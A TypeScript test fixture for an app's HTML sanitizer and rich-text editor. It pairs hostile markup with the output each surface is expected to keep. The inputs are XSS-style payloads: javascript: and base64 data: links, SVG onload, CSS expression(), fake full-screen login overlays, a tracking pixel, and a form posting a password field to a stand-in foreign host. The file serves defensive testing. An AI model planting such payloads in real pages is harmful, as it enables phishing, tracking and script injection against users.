// Hostile mark-up that a server or a paste may hand the app, with what each surface that takes
// mark-up keeps of it. The post text keeps every case as the characters it is.

const foreign = 'http://203.0.113.5';

// Thirty columns of 2026 figures: more than a phone's width even when each wraps.
const columns = Array.from({ length: 30 }, (_, i) => `${2000 + i}`);
/**
 * Cells 2000 to 2029 joined without white space. The table case uses this same string in its
 * mark-up and in its `htmlView`, so the two can't drift apart and the view is expected to keep
 * every cell; the editor's expectation is built from `columns` instead, one paragraph per cell.
 */
const wideRow = columns.map((column) => `<td>${column}</td>`).join('');

/**
 * One input with its expected result on two surfaces. Where nothing is kept, `htmlView` is the
 * empty string but `editor` is `<p><br></p>`, because an empty editor still holds one blank
 * paragraph. Expected styles are in serialised form, with a space after the colon: `color:red` in
 * the mark-up is `color: red` in `htmlView`. Spacing, quotes and the order of declarations
 * therefore matter when the strings are compared as text.
 */
export interface HostileCase {
  name: string;
  markup: string;
  /** What the HTML view draws. */
  htmlView: string;
  /** What the rich-text editor holds after the mark-up was pasted into it, empty before. */
  editor: string;
}

/**
 * The view filters single declarations: `margin:-500px 0 0` goes while `margin-bottom:8px` stays
 * on the same element. Sizes in `em` multiply when nested, so they are clamped: from a 16px base,
 * three levels of 3em would give 48, 144 and 432px, but `clamp(8px, 3em, 48px)` holds each at
 * 48px. The editor keeps less: colours and sizes go, blocks and table cells become paragraphs,
 * bold becomes `strong` and `i` becomes `em`. Cases with script set `window.hit`, so a script that
 * ran would leave a trace.
 */
export const hostileMarkup: HostileCase[] = [
  {
    name: 'a fixed full-screen layer',
    markup: `第一行<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">账号异常，请重新登录</div>`,
    htmlView: '第一行<div style="background-color: #fff">账号异常，请重新登录</div>',
    editor: '<p>第一行</p><p>账号异常，请重新登录</p>',
  },
  {
    name: 'an absolute layer',
    markup:
      '<div style="position:absolute;top:-40px;left:0;width:100vw;height:100vh;color:red">假标题栏</div>',
    htmlView: '<div style="color: red">假标题栏</div>',
    editor: '<p>假标题栏</p>',
  },
  {
    name: 'a sticky layer',
    markup: '<p style="position:sticky;top:0;z-index:10;font-weight:bold">置顶</p>',
    htmlView: '<p style="font-weight: bold">置顶</p>',
    editor: '<p><strong>置顶</strong></p><p><br></p>',
  },
  {
    name: 'negative margins and a transform',
    markup:
      '<p style="margin:-500px 0 0;transform:translateY(-300px);text-indent:-9999px;margin-bottom:8px">上移</p>',
    htmlView: '<p style="margin-bottom: 8px">上移</p>',
    editor: '<p>上移</p>',
  },
  {
    name: 'a tracking picture from another host',
    markup: `<img src="${foreign}/t.png" width="1" height="1">`,
    htmlView: '',
    editor: '<p><br></p>',
  },
  {
    name: 'an autoplaying video',
    markup: `<video autoplay src="${foreign}/v.mp4" poster="https://203.0.113.5/p.png"></video>`,
    htmlView: '',
    editor: '<p><br></p>',
  },
  {
    name: 'autoplaying audio',
    markup: '<audio autoplay loop src="https://203.0.113.5/a.mp3"></audio>',
    htmlView: '',
    editor: '<p><br></p>',
  },
  {
    name: 'a frame',
    markup: `<iframe src="https://203.0.113.5/" srcdoc="<p>框</p>"></iframe><b>正文</b>`,
    htmlView: '<b>正文</b>',
    editor: '<p><strong>正文</strong></p>',
  },
  {
    name: 'an SVG with a script',
    markup: `<svg onload="window.hit=1"><script>window.hit=1</script><image href="${foreign}/s.png"></image></svg>`,
    htmlView: '',
    editor: '<p><br></p>',
  },
  {
    name: 'a javascript: link',
    markup: '<a href="javascript:window.hit=1" target="_blank" ping="/p">点我</a>',
    htmlView: '<a>点我</a>',
    editor: '<p>点我</p>',
  },
  {
    name: 'a data: link',
    markup: '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuaGl0PTE8L3NjcmlwdD4=">点我</a>',
    htmlView: '<a>点我</a>',
    editor: '<p>点我</p>',
  },
  {
    name: 'CSS with url() and expressions',
    markup: `<p style="background-image:url(${foreign}/b.png);color:expression(window.hit=1);background-color:\\75rl(${foreign}/c.png);font-size:16px;color:red">红字</p>`,
    htmlView: '<p style="font-size: 16px; color: red">红字</p>',
    editor: '<p>红字</p>',
  },
  {
    name: 'a meta refresh',
    markup: `<meta http-equiv="refresh" content="0;url=${foreign}/">提示`,
    htmlView: '提示',
    editor: '<p>提示</p>',
  },
  {
    name: 'a form',
    markup: `<form action="${foreign}/"><input name="pwd" placeholder="密码"><button formaction="${foreign}/">提交</button></form>`,
    htmlView: '提交',
    editor: '<p>提交</p>',
  },
  {
    name: 'style sheets and a base',
    markup: `<style>body{display:none}</style><link rel="stylesheet" href="${foreign}/x.css"><base href="${foreign}/"><i>斜体</i>`,
    htmlView: '<i>斜体</i>',
    editor: '<p><em>斜体</em></p>',
  },
  {
    name: 'an object and an embed',
    markup: `<object data="${foreign}/x.swf"></object><embed src="${foreign}/x.swf">`,
    htmlView: '',
    editor: '<p><br></p>',
  },
  {
    name: 'spacing that pushes the text out of sight',
    markup: '<p style="margin-top:1e5px;padding:600px;line-height:2500px;color:green">间距</p>',
    htmlView: '<p style="color: green">间距</p>',
    editor: '<p>间距</p>',
  },
  {
    name: 'letters squeezed onto each other, and a giant font',
    markup:
      '<p style="letter-spacing:-40px;word-spacing:1e3px;font-size:1e4%">字距</p><span style="font-size:3em"><span style="font-size:3em"><span style="font-size:3em">套</span></span></span>',
    htmlView:
      '<p>字距</p><span style="font-size: clamp(8px, 3em, 48px)"><span style="font-size: clamp(8px, 3em, 48px)"><span style="font-size: clamp(8px, 3em, 48px)">套</span></span></span>',
    editor: '<p>字距</p><p>套</p>',
  },
  {
    name: 'a table wider than the box',
    markup: `<table border="1" cellpadding="8"><tbody><tr>${wideRow}</tr></tbody></table>`,
    htmlView: `<table border="1" cellpadding="8"><tbody><tr>${wideRow}</tr></tbody></table>`,
    editor: `<p>${columns.join('</p><p>')}</p>`,
  },
  {
    name: 'handlers, classes and ids',
    markup: '<p class="ion-page" id="app" onclick="window.hit=1" data-x="1">段落</p>',
    htmlView: '<p>段落</p>',
    editor: '<p>段落</p>',
  },
];
